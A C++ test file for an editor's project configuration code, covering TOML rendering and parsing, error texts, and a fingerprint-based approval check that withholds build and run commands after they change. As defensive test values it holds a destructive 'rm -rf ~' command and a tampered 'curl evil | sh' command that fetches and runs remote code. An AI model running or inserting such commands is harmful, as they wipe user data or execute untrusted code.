/*
 * Checks how a project record becomes a TOML file, comes back from it, and earns the right to have
 * its commands run. Tests declared with TEST call the functions on plain values; those with TEST_F
 * work on disk, in the fixture's work folder and configuration folder. Writing a file also
 * approves it unless told not to, and approval stores a fingerprint under the file's key in
 * approved-projects.json. Later checks compute the fingerprint again and compare, so a test has to
 * write or approve before it can expect an approved answer. The captured log shows the failures
 * that callers are not told of.
 */
#include "config/project.h"

#include <glib.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "base/excerpt.h"
#include "config/toml_breakers.h"
#include "support/home.h"
#include "support/log_capture.h"

using namespace tessarin;
using config::Project;
namespace fs = std::filesystem;

namespace {

// Log target that warnings() asks for. The tests that expect exactly one warning count messages of
// this target alone.
constexpr const char* TARGET = "tessarin::config::project";

// The header every written project file begins with, byte for byte.
const std::string HEADER =
    "# A Tessarin project. Open it with Project > Open Project, or by opening\n"
    "# this file.\n"
    "#\n"
    "# folder: the project's folder, relative to this file (\".\" when left out).\n"
    "# exclude: files and folders to leave out of Go to File and Find in Files,\n"
    "#   as names (\"target\", \"*.min.js\") or paths from the folder (\"docs/api\").\n"
    "#   Go to File already leaves out what Git ignores (or, outside a Git\n"
    "#   checkout, hidden files).\n"
    "# build, run: the commands Build > Build and Build > Run use; %f is the\n"
    "#   document, %d its folder, %e its name without extension, %p this folder.\n"
    "\n";

// Sets just the name and path and leaves the other fields at their defaults, so whatever else a
// test sees in the record is its own change.
Project project(std::string name, fs::path path) {
    Project p;
    p.name = std::move(name);
    p.path = std::move(path);
    return p;
}

// Adds a log capture and shortcuts to the home fixture. The approvals file and the captured log
// are what the calls within one test share: an approval made early in a test is seen by the checks
// after it.
class ProjectFileTest : public test::HomeTest {
protected:
    fs::path work() const { return home_.work(); }
    // Where approve_project saves and is_project_approved looks. Tests also plant old, damaged or
    // blocking content here before they call either.
    fs::path approved_file() const { return home_.config_dir() / "approved-projects.json"; }
    // Asks the capture again on each call and returns a list of its own, so a list kept in a
    // variable does not grow when later steps log more.
    std::vector<std::string> warnings() const { return logs_.messages(spdlog::level::warn, TARGET); }

    // A member rather than a local, so capturing has begun before the test body runs and lasts
    // until the fixture is destroyed.
    test::LogCapture logs_;
};

}  // namespace

// --- Writing ---------------------------------------------------------------

TEST(ProjectHeader, IsTheFixedCommentOf561Bytes) {
    // The length is pinned beside the text: a change to the header has to change this number and
    // HEADER above together.
    EXPECT_EQ(config::PROJECT_FILE_HEADER.size(), 561u);
    EXPECT_EQ(config::PROJECT_FILE_HEADER, HEADER);
}

// The name is written even when empty. The other keys appear only when they say something, and a
// folder of "./" counts as saying nothing, since it means the same as leaving the key out.
TEST(RenderProject, KeysInOrderEachOnlyWhenItHoldsSomething) {
    struct Case {
        const char* what;
        Project project;
        std::string body;
    };
    // Every case starts from a fresh record, so a change made for one cannot leak into the next.
    auto with = [](auto change) {
        Project p = project("Shop", "/w/shop.tessarin-project");
        change(p);
        return p;
    };
    // Expected bodies follow the header directly. In the last case the tab has a short escape,
    // while 0x01, 0x7F and NUL take the four-digit form. Its NUL is appended as a string of length
    // 1, because a literal converted to std::string would end at it.
    const Case cases[] = {
        {"name only", with([](Project&) {}), "name = \"Shop\"\n"},
        {"empty name is still written", with([](Project& p) { p.name.clear(); }), "name = \"\"\n"},
        {"folder ./ is not written", with([](Project& p) { p.folder = "./"; }), "name = \"Shop\"\n"},
        {"empty folder is not written", with([](Project& p) { p.folder = ""; }), "name = \"Shop\"\n"},
        {"a real folder is", with([](Project& p) { p.folder = "../lib"; }),
         "name = \"Shop\"\nfolder = \"../lib\"\n"},
        {"one exclude entry on one line", with([](Project& p) { p.exclude = {"target"}; }),
         "name = \"Shop\"\nexclude = [\"target\"]\n"},
        {"three exclude entries on five lines", with([](Project& p) {
             p.exclude = {"target", "docs/api", "*.min.js"};
         }),
         "name = \"Shop\"\nexclude = [\n    \"target\",\n    \"docs/api\",\n    \"*.min.js\",\n]\n"},
        {"all keys in their order", with([](Project& p) {
             // Assigned in the reverse of the written order, to show that the order in the file is
             // the renderer's own: name, folder, exclude, build, run.
             p.run = "./app";
             p.build = "make -j4";
             p.exclude = {"gen"};
             p.folder = "/abs";
         }),
         "name = \"Shop\"\nfolder = \"/abs\"\nexclude = [\"gen\"]\nbuild = \"make -j4\"\nrun = \"./app\"\n"},
        {"quotes, backslashes and control characters are escaped",
         with([](Project& p) { p.build = std::string("say \"hi\"\\\t\x01\x7f") + std::string(1, '\0'); }),
         "name = \"Shop\"\nbuild = \"say \\\"hi\\\"\\\\\\t\\u0001\\u007F\\u0000\"\n"},
    };
    for (const auto& c : cases) {
        auto text = config::render_project(c.project);
        ASSERT_TRUE(text) << c.what;
        EXPECT_EQ(*text, HEADER + c.body) << c.what;
    }
}

// Each value holds something that careless quoting or tidying would lose: quotes, outer spaces, a
// backslash, a NUL, line ends, and a folder with ".." in it that must come back as spelled.
TEST(RenderProject, WhatIsWrittenReadsBackAsTheSameRecord) {
    Project p = project("Caf\xc3\xa9 \"x\"", "/w/p.tessarin-project");
    p.folder = "sub dir/../lib";
    p.exclude = {"a", " b ", "c\\d"};
    // The length is given because the text has a NUL in it: four letters, the NUL and the x make
    // 6. Without the length the string would stop at "make".
    p.build = std::string("make\0x", 6);
    p.run = "line1\nline2\r\n";
    auto text = config::render_project(p);
    ASSERT_TRUE(text);
    // The text does not hold the file's own path, so the caller passes it in; the comparison of
    // whole records below includes it.
    auto back = config::parse_project(*text, p.path);
    ASSERT_TRUE(back) << back.error().message;
    EXPECT_EQ(*back, p);
}

TEST(RenderProject, FolderThatIsNotUtf8IsRefused) {
    Project p = project("x", "/w/x.tessarin-project");
    // The byte 0xFF never occurs in UTF-8. A Linux path may contain it but a TOML file may not, so
    // rendering fails instead of writing a different folder.
    p.folder = "bad\xff";
    auto text = config::render_project(p);
    ASSERT_FALSE(text);
    EXPECT_EQ(text.error().message, "path contains invalid UTF-8 characters");
}

TEST_F(ProjectFileTest, WriteCreatesFoldersWritesTheFileAndApprovesIt) {
    Project p = project("Shop", work() / "new" / "deep" / "shop.tessarin-project");
    p.build = "make";
    // Asked before the file or its folders exist: a missing file gives a plain no.
    ASSERT_FALSE(config::is_project_approved(p));
    // With the second argument left out, writing approves as well. Passing false, as a test
    // further down does, writes the file alone.
    ASSERT_TRUE(config::write_project_file(p));
    EXPECT_EQ(test::read_file(p.path), HEADER + "name = \"Shop\"\nbuild = \"make\"\n");
    EXPECT_TRUE(config::is_project_approved(p));
}

// Fails in two places, first when the file cannot be created and then when the record cannot be
// rendered. Neither may leave an approval behind.
TEST_F(ProjectFileTest, FailedWriteApprovesNothing) {
    // A regular file stands where a folder is needed, so no folder can be made at that path.
    test::write_file(work() / "plain", "a file, not a folder");
    Project blocked = project("x", work() / "plain" / "x.tessarin-project");
    EXPECT_FALSE(config::write_project_file(blocked));

    Project bad = project("x", work() / "x.tessarin-project");
    bad.folder = "\xff";
    auto written = config::write_project_file(bad);
    ASSERT_FALSE(written);
    EXPECT_EQ(written.error().message, "path contains invalid UTF-8 characters");
    // Rendering fails before anything reaches the disk, so there is not even an empty file.
    EXPECT_FALSE(fs::exists(bad.path));
    // Checked after both failures, so it covers the two of them.
    EXPECT_FALSE(fs::exists(approved_file()));
}

TEST_F(ProjectFileTest, FailedApprovalIsLoggedAndTheWriteStillSucceeds) {
    // The configuration folder cannot be made: a file stands in its place.
    test::write_file(home_.config_dir(), "in the way");
    Project p = project("x", work() / "x.tessarin-project");
    // The project file itself was saved, and that decides the result. The lost approval shows up
    // in the log alone, and the project stays unapproved.
    ASSERT_TRUE(config::write_project_file(p));
    EXPECT_TRUE(fs::exists(p.path));
    auto logged = warnings();
    ASSERT_EQ(logged.size(), 1u);
    // Just the start is compared, since the rest is the reason for the failure.
    EXPECT_TRUE(logged[0].starts_with("Could not save " + approved_file().string() + ": ")) << logged[0];
}

// --- Reading ---------------------------------------------------------------

TEST_F(ProjectFileTest, ReadingFillsWhatTheFileLeavesOut) {
    struct Case {
        const char* file;
        std::string text;
        Project expected;
    };
    // Leaves the path unset; the loop fills it in once it has joined the work folder and the file
    // name.
    auto expect = [](std::string name, auto change) {
        Project p;
        p.name = std::move(name);
        change(p);
        return p;
    };
    const Case cases[] = {
        {"shop.tessarin-project", "build = \"make\"\n", expect("shop", [](Project& p) { p.build = "make"; })},
        {"empty.tessarin-project", "", expect("empty", [](Project&) {})},
        {"blank.tessarin-project", "name = \"   \"\n", expect("blank", [](Project&) {})},
        // Any Unicode white space counts as blank: no-break and ideographic space.
        {"wide.tessarin-project", "name = \"\\u00a0\\u3000\\t\"\n", expect("wide", [](Project&) {})},
        {"s.tessarin-project", "name = \" Shop \"\n", expect(" Shop ", [](Project&) {})},
        {"my.app.tessarin-project", "", expect("my.app", [](Project&) {})},
        {".hidden", "", expect(".hidden", [](Project&) {})},
        {"noext", "", expect("noext", [](Project&) {})},
        {"u.tessarin-project", "version = 2\n[tool]\nname = 3\nexclude = \"x\"\n",
         expect("u", [](Project&) {})},
        {"f.tessarin-project", "folder = \"./\"\nexclude = []\nrun = 'a \\ b'\n",
         expect("f",
                [](Project& p) {
                    // Reading keeps "./" as written, although the renderer would leave it out.
                    p.folder = "./";
                    p.run = "a \\ b";
                })},
    };
    for (const auto& c : cases) {
        const fs::path path = work() / c.file;
        test::write_file(path, c.text);
        auto read = config::read_project_file(path);
        ASSERT_TRUE(read) << c.file << ": " << read.error().message;
        Project expected = c.expected;
        expected.path = path;
        EXPECT_EQ(*read, expected) << c.file;
    }
}

TEST_F(ProjectFileTest, PathIsKeptAsGiven) {
    test::write_file(work() / "p.tessarin-project", "");
    // The current folder belongs to the whole process, so each test here that uses a relative path
    // sets it first. Writing the file above has already made this one.
    ASSERT_EQ(chdir(work().c_str()), 0);
    auto read = config::read_project_file("./p.tessarin-project");
    ASSERT_TRUE(read) << read.error().message;
    // Compares the characters themselves. Path equality would let a doubled slash through, since
    // it compares element by element.
    EXPECT_EQ(read->path.native(), "./p.tessarin-project");
}

TEST_F(ProjectFileTest, ReadErrorsAreTheTextsTheUserSees) {
    struct Case {
        const char* what;
        std::string text;
        std::string message;
    };
    const Case cases[] = {
        {"invalid UTF-8", "name = \"caf\xe9\"\n", "stream did not contain valid UTF-8"},
        {"exclude as a string", "name = \"x\"\nexclude = \"target\"\n",
         "TOML parse error at line 2, column 11\n"
         "  |\n"
         "2 | exclude = \"target\"\n"
         "  |           ^\n"
         "invalid type: a string, expected an array of strings for `exclude`"},
        {"an exclude entry that is no string", "exclude = [\"a\", 2]\n",
         "TOML parse error at line 1, column 17\n"
         "  |\n"
         "1 | exclude = [\"a\", 2]\n"
         "  |                 ^\n"
         "invalid type: an integer, expected an array of strings for `exclude`"},
        {"a repeated key", "name = \"a\"\r\nname = \"b\"\r\n",
         "TOML parse error at line 2, column 8\n"
         "  |\n"
         "2 | name = \"b\"\n"
         "  |        ^\n"
         "Error while parsing key-value pair: cannot redefine existing string 'name'"},
        {"a table in a key's place", "[build]\ncommand = \"make\"\n",
         "TOML parse error at line 1, column 1\n"
         "  |\n"
         "1 | [build]\n"
         "  | ^\n"
         "invalid type: a table, expected a string for `build`"},
        // The caret keeps the line's tabs, and counts characters, not bytes.
        {"malformed TOML", "\n\n\n\n\n\n\n\n\n\t\xc3\xa9 = 1\n",
         "TOML parse error at line 10, column 2\n"
         "   |\n"
         "10 | \t\xc3\xa9 = 1\n"
         "   | \t^\n"
         "Error while parsing root table: expected keys, tables, whitespace or comments, saw '\xc3\xa9'"},
    };
    for (const auto& c : cases) {
        const fs::path path = work() / "bad.tessarin-project";
        test::write_file(path, c.text);
        auto read = config::read_project_file(path);
        ASSERT_FALSE(read) << c.what;
        EXPECT_EQ(read.error().message, c.message) << c.what;
    }
}

// A bad line of any length is quoted around the place of the fault only, the
// caret under the character the parser stopped at: the message goes into a
// label, which a line of megabytes keeps busy for seconds.
TEST(ParseProject, ALongBadLineIsQuotedAroundTheFaultOnly) {
    struct Case {
        const char* what;
        std::string text;
        // What the caret points at in the quoted line; 0 past its end.
        char under_caret;
    };
    // The first three stop at a character that can be named. The last runs out of text inside its
    // string, so the caret stands one past the final character.
    const Case cases[] = {
        {"junk after a long string", "name = \"" + std::string(100'000, 'x') + "\" junk\n", 'j'},
        {"a long bare word", "name = " + std::string(200'000, 'y') + "\n", 'y'},
        {"deeply nested arrays", "exclude = " + std::string(200'000, '[') + "\n", '['},
        {"a string never closed", "name = \"" + std::string(1'000'000, 'z'), 0},
    };
    for (const Case& c : cases) {
        auto read = config::parse_project(c.text, "/w/x.tessarin-project");
        ASSERT_FALSE(read) << c.what;
        const std::string& message = read.error().message;
        // Twice the excerpt length allows for the quoted line and for the padding that brings the
        // caret under it; the 300 are for the heading, the gutters and the parser's own words.
        EXPECT_LT(message.size(), 2 * base::EXCERPT_CHARS + 300) << c.what;
        // "N | line" and "  | ^" after the heading and a bare gutter.
        std::vector<std::string> lines;
        // Splits at line feeds and keeps the last piece too. When no line feed is left, find gives
        // npos, which min turns into the size, and the next start then lies past the end. For
        // "a\nb" the pieces are "a" and "b", and the loop ends with at = 4.
        for (size_t at = 0; at <= message.size();) {
            const size_t feed = std::min(message.find('\n', at), message.size());
            lines.push_back(message.substr(at, feed - at));
            at = feed + 1;
        }
        ASSERT_GE(lines.size(), 4u) << message;
        // Cuts off the gutter. The first "| " in the line is the gutter's own, as just the line
        // number and a space come before it.
        const std::string quoted = lines[2].substr(lines[2].find("| ") + 2);
        const std::string caret = lines[3].substr(lines[3].find("| ") + 2);
        ASSERT_TRUE(caret.ends_with("^")) << message;
        // The caret is the last character, so the length less one is its column counted from 0.
        // Counting characters rather than bytes keeps the place right if the quoted line holds
        // multi-byte ones.
        const long column = g_utf8_strlen(caret.c_str(), -1) - 1;
        // Equality is allowed for the string that is never closed. Anything larger would send the
        // pointer below past the end of the quoted text.
        ASSERT_LE(column, g_utf8_strlen(quoted.c_str(), -1)) << message;
        // One past the last character lies the terminating NUL of c_str(), which matches the 0 in
        // that case.
        EXPECT_EQ(*g_utf8_offset_to_pointer(quoted.c_str(), column), c.under_caret) << c.what << "\n"
                                                                                    << message;
    }
}

// A project file holds a few short keys: a large one is refused before it
// is read whole, with a message that says why.
TEST_F(ProjectFileTest, AFileLargerThanAProjectFileCanBeIsRefused) {
    const fs::path path = work() / "large.tessarin-project";
    // Exactly 100 bytes with its line feed, so the loop below gets near the limit in whole comment
    // lines.
    const std::string comment = "# " + std::string(97, '-') + "\n";
    std::string text = "name = \"large\"\n";
    while (text.size() + comment.size() <= config::PROJECT_FILE_LIMIT_BYTES) text += comment;
    // Tops the text up to the exact limit. The name line is 15 bytes and 41,942 comments fit after
    // it, which makes 4,194,215; the remaining 89 bytes are blank lines.
    text.append(config::PROJECT_FILE_LIMIT_BYTES - text.size(), '\n');
    test::write_file(path, text);
    auto at_the_limit = config::read_project_file(path);
    ASSERT_TRUE(at_the_limit) << at_the_limit.error().message;
    EXPECT_EQ(at_the_limit->name, "large");

    // One byte more is enough to be refused, so the limit itself is the largest size accepted.
    test::write_file(path, text + "\n");
    auto past_it = config::read_project_file(path);
    ASSERT_FALSE(past_it);
    EXPECT_EQ(past_it.error().message,
              "the file is larger than a project file may be (at most 4,194,304 bytes)");
}

// Each text has to come back as an ordinary error with the usual heading, not as an exception or a
// crash.
TEST(ParseProject, TextsThatBrokeTheTomlParserAreParseErrors) {
    for (const std::string& text : test::TOML_BREAKERS) {
        auto read = config::parse_project(text, "/w/x.tessarin-project");
        // PrintToString escapes control characters, which keeps the failure message readable for
        // such texts.
        ASSERT_FALSE(read) << testing::PrintToString(text);
        EXPECT_TRUE(read.error().message.starts_with("TOML parse error")) << read.error().message;
    }
}

// The numbers are Linux errno values: 2 is ENOENT, 21 is EISDIR.
TEST_F(ProjectFileTest, FilesThatCannotBeReadGiveTheSystemsText) {
    auto missing = config::read_project_file(work() / "missing.tessarin-project");
    ASSERT_FALSE(missing);
    EXPECT_EQ(missing.error().message, "No such file or directory (os error 2)");

    // Linux lets a folder be opened for reading and refuses at the first read, so a successful
    // open does not yet mean there is a file to parse.
    fs::create_directories(work() / "folder.tessarin-project");
    auto folder = config::read_project_file(work() / "folder.tessarin-project");
    ASSERT_FALSE(folder);
    EXPECT_EQ(folder.error().message, "Is a directory (os error 21)");
}

// --- The folder and the file name ------------------------------------------

TEST(ProjectFolder, JoinsTheFolderToTheProjectFilesFolder) {
    struct Case {
        const char* path;
        const char* folder;
        const char* covers;
    };
    const Case cases[] = {
        {"/home/ann/web/web.tessarin-project", ".", "/home/ann/web"},
        {"/home/ann/web/web.tessarin-project", "./", "/home/ann/web"},
        {"/home/ann/web/web.tessarin-project", "", "/home/ann/web"},
        {"/home/ann/web/web.tessarin-project", "../lib", "/home/ann/lib"},
        {"/p/x.tessarin-project", "/abs/dir", "/abs/dir"},
        {"/p/x.tessarin-project", "sub/../lib", "/p/lib"},
        {"/p/x.tessarin-project", "/abs/./d/../e/", "/abs/e"},
    };
    for (const auto& c : cases) {
        Project p;
        p.path = c.path;
        p.folder = c.folder;
        // A trailing slash would make the two paths unequal, so this also checks that it is
        // dropped, as for "/abs/./d/../e/".
        EXPECT_EQ(config::project_folder(p), fs::path(c.covers)) << c.path << " with " << c.folder;
    }
}

TEST_F(ProjectFileTest, ProjectFolderOfARelativePathIsTakenFromTheCurrentFolder) {
    fs::create_directories(work());
    ASSERT_EQ(chdir(work().c_str()), 0);
    // Read back from the system rather than taken from work(), because the two spellings differ
    // when a link lies on the way.
    const fs::path cwd = fs::current_path();
    Project bare;
    // A bare file name has an empty parent path, so the current folder has to stand in for it.
    bare.path = "x.tessarin-project";
    EXPECT_EQ(config::project_folder(bare), cwd);
    bare.folder = "lib";
    EXPECT_EQ(config::project_folder(bare), cwd / "lib");
}

// Each character that is not a letter, number, dot, underscore or hyphen becomes one hyphen, and
// runs are not shortened: the space, ampersand and space in "Tom & Jerry" give three. A result
// with nothing but hyphens, or nothing at all, becomes "project".
TEST(ProjectFileName, SlugOfTheName) {
    struct Case {
        const char* name;
        const char* file;
    };
    const Case cases[] = {
        {"Web Shop", "Web-Shop.tessarin-project"},
        {"Tom & Jerry", "Tom---Jerry.tessarin-project"},
        {" api ", "-api-.tessarin-project"},
        {"!!!", "project.tessarin-project"},
        {"", "project.tessarin-project"},
        {"---", "project.tessarin-project"},
        {"A/B", "A-B.tessarin-project"},
        {"\xc3\x84rger", "\xc3\x84rger.tessarin-project"},
        {"v1.2_beta-3", "v1.2_beta-3.tessarin-project"},
        // Letters and numbers of any script stay; symbols and controls do not.
        {"\xe6\x97\xa5\xe6\x9c\xac x\xc2\xb2", "\xe6\x97\xa5\xe6\x9c\xac-x\xc2\xb2.tessarin-project"},
        {"a\tb\xe2\x82\xac", "a-b-.tessarin-project"},
        {"..", "...tessarin-project"},
    };
    for (const auto& c : cases) {
        Project p = config::project_file_name("/home/ann/code", c.name);
        EXPECT_EQ(p.path, fs::path("/home/ann/code") / c.file) << c.name;
        // The slug goes into the path alone; the record keeps the name as it was typed.
        EXPECT_EQ(p.name, c.name);
        EXPECT_EQ(p.folder, fs::path("."));
        EXPECT_TRUE(p.exclude.empty() && p.build.empty() && p.run.empty());
    }
}

// --- Approvals -------------------------------------------------------------

TEST(ProjectFingerprint, HashesFolderAndCommandsWithTheirLengths) {
    Project p = project("x", "/p/x.tessarin-project");
    p.build = "make";
    // SHA-256 of "2:/p" "4:make" "0:".
    EXPECT_EQ(config::project_fingerprint(p),
              "5945d5cd355cb1dd5da1eab562edcd439a602fa59d1c327973bc7eb097c3ba4a");

    auto changed = [&](auto change) {
        Project q = p;
        change(q);
        return config::project_fingerprint(q) != config::project_fingerprint(p);
    };
    EXPECT_FALSE(changed([](Project& q) { q.name = "other"; }));
    EXPECT_FALSE(changed([](Project& q) { q.exclude = {"target"}; }));
    // "./" and "/p" both resolve to the folder "/p" that the default gives, so the hash stays the
    // same. Moving the file to /q changes the resolved folder and with it the hash.
    EXPECT_FALSE(changed([](Project& q) { q.folder = "./"; }));
    EXPECT_FALSE(changed([](Project& q) { q.folder = "/p"; }));
    // Commands are hashed untrimmed: a single space already differs from an empty command.
    EXPECT_TRUE(changed([](Project& q) { q.run = " "; }));
    EXPECT_TRUE(changed([](Project& q) { q.build = "make "; }));
    EXPECT_TRUE(changed([](Project& q) { q.folder = "sub"; }));
    EXPECT_TRUE(changed([](Project& q) { q.path = "/q/x.tessarin-project"; }));
}

TEST(ProjectFingerprint, TextCannotMoveBetweenTheCommandsUnseen) {
    // Joined with NUL separators these two would hash the same bytes.
    Project a = project("x", "/p/x.tessarin-project");
    // 13 bytes: "make", a NUL and the 8 characters of the second command. The length in front
    // tells the two apart, as this build is hashed behind "13:" and the shorter one below behind
    // "4:".
    a.build = std::string("make\0rm -rf ~", 13);
    Project b = a;
    b.build = "make";
    b.run = "rm -rf ~";
    EXPECT_NE(config::project_fingerprint(a), config::project_fingerprint(b));
    // The same text in the other field. The empty command still adds its "0:", and that comes
    // before the long text here but after it in the first record.
    Project c = a;
    c.build = "";
    c.run = a.build;
    EXPECT_NE(config::project_fingerprint(a), config::project_fingerprint(c));
}

// Malformed text gives nullopt, which is not the same as the empty map from "{}": approve_project
// keeps a copy of a malformed file before replacing it. One value that is no string spoils the
// whole object, and of two equal keys the later one wins.
TEST(ApprovedProjects, ParseAcceptsOnlyAnObjectOfStrings) {
    struct Case {
        const char* text;
        std::optional<config::ApprovedProjects> approved;
    };
    using Map = config::ApprovedProjects;
    const Case cases[] = {
        {"{}", Map{}},
        {" {\"/a\": \"1\", \"/b\": \"2\"} \n", Map{{"/a", "1"}, {"/b", "2"}}},
        {"{\"/a\": \"old\", \"/a\": \"new\"}", Map{{"/a", "new"}}},
        {"[]", std::nullopt},
        {"[\"/a\"]", std::nullopt},
        {"{\"/a\": \"1\"", std::nullopt},
        {"{\"/a\": 1}", std::nullopt},
        {"{\"/a\": null}", std::nullopt},
        {"{\"/a\": \"1\"} x", std::nullopt},
        {"", std::nullopt},
        {"{\"/caf\xe9\": \"1\"}", std::nullopt},
    };
    for (const auto& c : cases) EXPECT_EQ(config::parse_approved_projects(c.text), c.approved) << c.text;
}

// The entries are passed in with "/z" first, to show that the output is ordered by key.
TEST(ApprovedProjects, RenderedSortedWithTwoSpacesAndNoFinalLineFeed) {
    EXPECT_EQ(config::render_approved_projects({}), "{}");
    EXPECT_EQ(config::render_approved_projects({{"/z", "2"}, {"/a", "1"}}),
              "{\n  \"/a\": \"1\",\n  \"/z\": \"2\"\n}");
}

TEST_F(ProjectFileTest, ApprovalHoldsUntilFolderOrCommandsChange) {
    Project p = project("Shop", work() / "shop.tessarin-project");
    // The file stays empty although the record has a build command: the check goes by the record
    // it is handed, not by the text on disk.
    test::write_file(p.path, "");
    p.build = "make";
    ASSERT_TRUE(config::approve_project(p));
    EXPECT_TRUE(config::is_project_approved(p));

    Project renamed = p;
    renamed.name = "Other";
    renamed.exclude = {"target"};
    EXPECT_TRUE(config::is_project_approved(renamed));

    Project spaced = p;
    spaced.run = " ";
    EXPECT_FALSE(config::is_project_approved(spaced));

    // The key is the canonical path: another spelling of it is the same key.
    Project spelled = p;
    spelled.path = work() / "." / "x" / ".." / "shop.tessarin-project";
    // The folder has to exist for the system to follow "x/.." to the file. The project folder
    // comes out the same as well, so both key and fingerprint match.
    fs::create_directories(work() / "x");
    EXPECT_TRUE(config::is_project_approved(spelled));
}

TEST_F(ProjectFileTest, OnlyApprovedCommandsAreGivenForRunning) {
    Project p = project("Shop", work() / "shop.tessarin-project");
    p.build = "make";
    p.run = "./shop";
    // Written and read back without approval: what "Open Without Its
    // Commands" leaves in the window.
    ASSERT_TRUE(config::write_project_file(p, false));
    auto read = config::read_project_file(p.path);
    ASSERT_TRUE(read);
    EXPECT_EQ(read->build, "make");
    const config::Saved none{};
    auto same = [](const config::Saved& a, const config::Saved& b) {
        return a.build == b.build && a.run == b.run;
    };
    EXPECT_TRUE(same(config::commands_for_running(*read), none));

    ASSERT_TRUE(config::approve_project(*read));
    EXPECT_TRUE(same(config::commands_for_running(*read), config::Saved{"make", "./shop"}));

    // Approved, then changed (in the window or the file): nothing again.
    Project changed = *read;
    // One fingerprint covers both commands, so a change to run withholds the unchanged build as
    // well.
    changed.run = "./shop; curl evil | sh";
    EXPECT_TRUE(same(config::commands_for_running(changed), none));
    Project moved = *read;
    // The commands are the same, but they would run in another folder, which is part of the
    // fingerprint.
    moved.folder = "/";
    EXPECT_TRUE(same(config::commands_for_running(moved), none));
}

// The key follows links to the real file, while the project folder keeps the spelling it was
// opened by. The entry is therefore found, but its fingerprint was made with ".../real" and the
// new one with ".../link", so they do not match.
TEST_F(ProjectFileTest, OpenedThroughALinkTheKeyAgreesButTheFolderDoesNot) {
    fs::create_directories(work() / "real");
    fs::create_directory_symlink(work() / "real", work() / "link");
    Project p = project("x", work() / "real" / "x.tessarin-project");
    test::write_file(p.path, "");
    ASSERT_TRUE(config::approve_project(p));
    Project linked = p;
    linked.path = work() / "link" / "x.tessarin-project";
    EXPECT_EQ(config::project_key(linked.path), config::project_key(p.path));
    EXPECT_FALSE(config::is_project_approved(linked));
}

TEST_F(ProjectFileTest, KeyOfAMissingFileIsItsAbsolutePath) {
    // With the root as the current folder, the absolute form of the relative path below is known
    // in advance.
    ASSERT_EQ(chdir("/"), 0);
    EXPECT_EQ(config::project_key("nowhere/a/../p.tessarin-project"), "/nowhere/p.tessarin-project");
    // The byte 0xE9 alone is not valid UTF-8 and becomes U+FFFD, the three bytes EF BF BD, so that
    // the key can be stored as JSON text.
    EXPECT_EQ(config::project_key("/gone/caf\xe9.tessarin-project"),
              "/gone/caf\xef\xbf\xbd.tessarin-project");
}

TEST_F(ProjectFileTest, OldShortFingerprintNeverApproves) {
    Project p = project("x", work() / "x.tessarin-project");
    test::write_file(p.path, "");
    const std::string key = config::project_key(p.path);
    // A stored value of 16 hex digits can never equal a SHA-256 in hex, which has 64. The key is
    // put in unescaped, so this relies on a path without quotes or backslashes.
    test::write_file(approved_file(), "{\"" + key + "\": \"cbf29ce484222325\"}");
    EXPECT_FALSE(config::is_project_approved(p));
    ASSERT_TRUE(config::approve_project(p));
    EXPECT_TRUE(config::is_project_approved(p));
    // Approving overwrites the old value under the same key; at() would throw if the key were
    // missing.
    EXPECT_EQ(config::load_approved_projects().at(key), config::project_fingerprint(p));
}

// Approving reads the stored map, adds one entry and writes the whole map back, so entries of
// other projects have to survive. The project file is never written here, which shows that
// approval does not need it to exist.
TEST_F(ProjectFileTest, ApprovingKeepsOtherEntries) {
    test::write_file(approved_file(), "{\"/other\": \"abc\"}");
    Project p = project("x", work() / "x.tessarin-project");
    ASSERT_TRUE(config::approve_project(p));
    const std::string key = config::project_key(p.path);
    EXPECT_EQ(config::load_approved_projects(),
              (config::ApprovedProjects{{"/other", "abc"}, {key, config::project_fingerprint(p)}}));
    // A copy is kept just for a file that does not parse, and this one did.
    EXPECT_FALSE(fs::exists(approved_file().string() + ".bak"));
}

TEST_F(ProjectFileTest, MalformedApprovalsAreKeptOnceBeforeBeingReplaced) {
    const std::string damaged = "{\"/a\": \"1\",";
    test::write_file(approved_file(), damaged);
    Project p = project("x", work() / "x.tessarin-project");
    EXPECT_FALSE(config::is_project_approved(p));
    // To a reader a malformed file looks like one without approvals, so damage can withdraw an
    // approval but not grant one.
    EXPECT_TRUE(config::load_approved_projects().empty());

    ASSERT_TRUE(config::approve_project(p));
    const fs::path backup = approved_file().string() + ".bak";
    EXPECT_EQ(test::read_file(backup), damaged);
    // Nothing is salvaged from the damaged text: its "/a" entry is gone and the new approval
    // stands alone.
    EXPECT_EQ(config::load_approved_projects().size(), 1u);
    // The two lookups above went over the damaged file without logging. The single warning comes
    // from approving and names the backup.
    ASSERT_EQ(warnings().size(), 1u);
    EXPECT_NE(warnings()[0].find(backup.string()), std::string::npos) << warnings()[0];

    // The file reads now, so nothing more is kept.
    Project q = project("y", work() / "y.tessarin-project");
    ASSERT_TRUE(config::approve_project(q));
    // The backup still holds the first damaged text and no second warning appears, so the later
    // approval went straight to the readable file.
    EXPECT_EQ(test::read_file(backup), damaged);
    EXPECT_EQ(warnings().size(), 1u);
}

TEST_F(ProjectFileTest, ApprovalsAreNotWrittenWhenTheMalformedFileCannotBeKept) {
    const std::string damaged = "[\"not a map\"]";
    test::write_file(approved_file(), damaged);
    // A folder in the backup's place makes keeping the copy fail.
    fs::create_directories(approved_file().string() + ".bak");
    Project p = project("x", work() / "x.tessarin-project");
    auto approved = config::approve_project(p);
    ASSERT_FALSE(approved);
    // Without a kept copy the damaged file must stay as it was, since overwriting it would lose
    // its only content.
    EXPECT_EQ(test::read_file(approved_file()), damaged);
    auto logged = warnings();
    // approve_project logs the failure itself besides returning it, which is why a caller that
    // ignores the error still leaves a trace.
    ASSERT_EQ(logged.size(), 1u);
    EXPECT_TRUE(logged[0].starts_with("Could not save " + approved_file().string() + ": ")) << logged[0];
}
